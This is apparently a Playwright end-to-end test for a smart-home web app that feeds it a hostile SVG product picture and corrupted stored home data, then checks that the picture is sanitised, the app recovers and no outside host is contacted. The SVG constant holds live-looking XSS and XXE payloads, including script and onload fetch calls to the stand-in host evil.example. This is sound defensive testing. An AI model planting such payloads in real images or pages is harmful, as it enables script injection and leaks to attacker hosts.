import { join } from 'node:path';

import type { Page } from 'playwright-core';

import { ARTIFACTS, type Journey } from '../harness.ts';

const VISIBLE = { state: 'visible', timeout: 30_000 } as const;

type Sandbox = {
  seed: {
    signedInUser(): Record<string, string | number | undefined>;
    home(options: Record<string, unknown>): { id: number; devices: { did: string; productKey: string; name?: string }[] };
  };
  media: { servePicture(name: string, text: string): string };
  requests(): { url: string }[];
};

// A product picture that tries everything a picture must not do.
const HOSTILE_SVG = [
  '<!DOCTYPE svg [<!ENTITY x SYSTEM "https://evil.example/entity">]>',
  '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 10 10" onload="fetch(\'https://evil.example/onload\')">',
  '<script>fetch("https://evil.example/script")</script>',
  '<foreignObject><iframe src="https://evil.example/frame"></iframe></foreignObject>',
  '<image href="https://evil.example/image.png" width="10" height="10"/>',
  '<use xlinkHref="https://evil.example/use.svg#a"/><use xlink-href="https://evil.example/use2.svg#a"/>',
  '<rect ref="x" width="10" height="10" style="fill:url(https://evil.example/fill)"/>',
  '<g dangerouslySetInnerHTML="x"/>',
  `<desc>${' '.repeat(64 * 1024)}</desc>`,
  '<path d="M0 0h10v10z"/></svg>',
].join('');

const snap = (page: Page, name: string) => page.screenshot({ path: join(ARTIFACTS, `robustness-${name}.png`) });

/** The page shows something: no blank page left by a crash. */
async function drawsSomething(page: Page): Promise<boolean> {
  return page.evaluate(() => (document.body.innerText ?? '').trim().length > 0);
}

/**
 * Hostile input from the cloud and from storage: a product picture full of scripts and outside
 * references, then a kept home damaged in every field. The app keeps working and never asks an
 * outside host for anything.
 */
export const robustness: Journey = {
  name: 'robustness',
  async run(page, { baseUrl }) {
    const outside: string[] = [];
    const note = (url: string) => {
      const host = new URL(url).hostname;
      if (!/^(127\.0\.0\.1|localhost)$/.test(host) && !host.endsWith('.test')) outside.push(url);
    };
    page.on('request', (request) => note(request.url()));
    // The sandbox answers the app's fetches in the page, where the browser sees no request: the
    // page's record of them is read before each reload clears it.
    const answeredInPage = async () => {
      const urls = await page.evaluate(() => (globalThis as unknown as { __sandbox: Sandbox }).__sandbox.requests().map((r) => r.url));
      urls.forEach(note);
    };
    await page.goto(baseUrl);
    await page.getByTestId('app-root').waitFor(VISIBLE);

    const seeded = await page.evaluate((svg) => {
      const sandbox = (globalThis as unknown as { __sandbox: Sandbox }).__sandbox;
      const session = sandbox.seed.signedInUser();
      const home = sandbox.seed.home({ uid: session.uid, name: 'HOSTILE HOME', devices: [{ product: 'light', name: 'LAMP', ctime: 2 }] });
      const icon = sandbox.media.servePicture('hostile.svg', svg);
      return { session, home, icon };
    }, HOSTILE_SVG);
    const lamp = seeded.home.devices[0];
    // The lamp's product as the cloud's catalogue gives it, pointing at the hostile picture.
    await page.evaluate(
      ({ session, productKey, icon }) => {
        for (const [key, value] of Object.entries(session)) if (value != null) sessionStorage.setItem(key, String(value));
        localStorage.setItem('firstUseAppKey', '1');
        const product = { productKey, icon, onIcon: icon, templateId: 'com.ravendel.light.1', name: 'LAMP' };
        localStorage.setItem('documents/products.rnjs', JSON.stringify({ cacheProducts_new: JSON.stringify([product]) }));
      },
      { session: seeded.session, productKey: lamp.productKey, icon: seeded.icon },
    );

    await answeredInPage();
    await page.reload();
    await page.getByTestId('HOME_PAGE').waitFor(VISIBLE);
    const card = page.getByTestId(`DEVICE_CARD_${lamp.did}`).first();
    await card.waitFor(VISIBLE);
    // Drawn harmlessly (the rebuilt picture) or not at all (the kind's picture): never a script.
    await page.waitForFunction(
      (did) => {
        const icon = document.querySelector(`[data-testid="DEVICE_CARD_${did}"] [data-testid="DEVICE_ICON"]`);
        return icon != null && (icon.querySelector('svg path') != null || icon.querySelector('img') != null);
      },
      lamp.did,
      { timeout: 20_000 },
    );
    const markup = await card.innerHTML();
    for (const gone of ['evil.example', '<script', 'foreignObject', 'onload', '<image']) {
      if (markup.includes(gone)) throw new Error(`the card's picture still holds ${gone}`);
    }
    await snap(page, 'picture');

    // A kept home damaged in every field, as an older version or a shared home's owner left it.
    await page.evaluate((homeId) => {
      const damaged = {
        data: [null, 'x', { id: homeId, name: 7, wallpaper: 5, rooms: [null, { id: 'r', devices: 'x', groups: [null] }, 'room'] }],
        current: homeId,
        columnNumData: [],
      };
      localStorage.setItem('homes', JSON.stringify(damaged));
      localStorage.setItem('deviceList', JSON.stringify({ data: [null, 3, { did: 5 }], activeDevice: 'x' }));
      localStorage.setItem('scenes', JSON.stringify({ manualData: [null, { id: 1, name: {} }], allManualData: 'x' }));
    }, seeded.home.id);
    await answeredInPage();
    await page.reload();
    await page.getByTestId('app-root').waitFor(VISIBLE);
    const home = page.getByTestId('HOME_PAGE');
    const recovery = page.getByTestId('recovery-screen');
    await home.or(recovery).first().waitFor(VISIBLE);
    if (!(await drawsSomething(page))) throw new Error('the page is blank');
    if (await recovery.isVisible()) {
      await snap(page, 'recovery');
      await page.getByTestId('recovery-screen-action').click();
      await home.waitFor(VISIBLE);
    }
    // The cloud's copy replaces the damaged one: the home and its lamp are back.
    await page.getByTestId('HOME_NAME').getByText('HOSTILE HOME').waitFor(VISIBLE);
    await card.waitFor(VISIBLE);
    await snap(page, 'damaged-home');

    await answeredInPage();
    if (outside.length) throw new Error(`requests to outside hosts:\n${outside.join('\n')}`);
  },
};
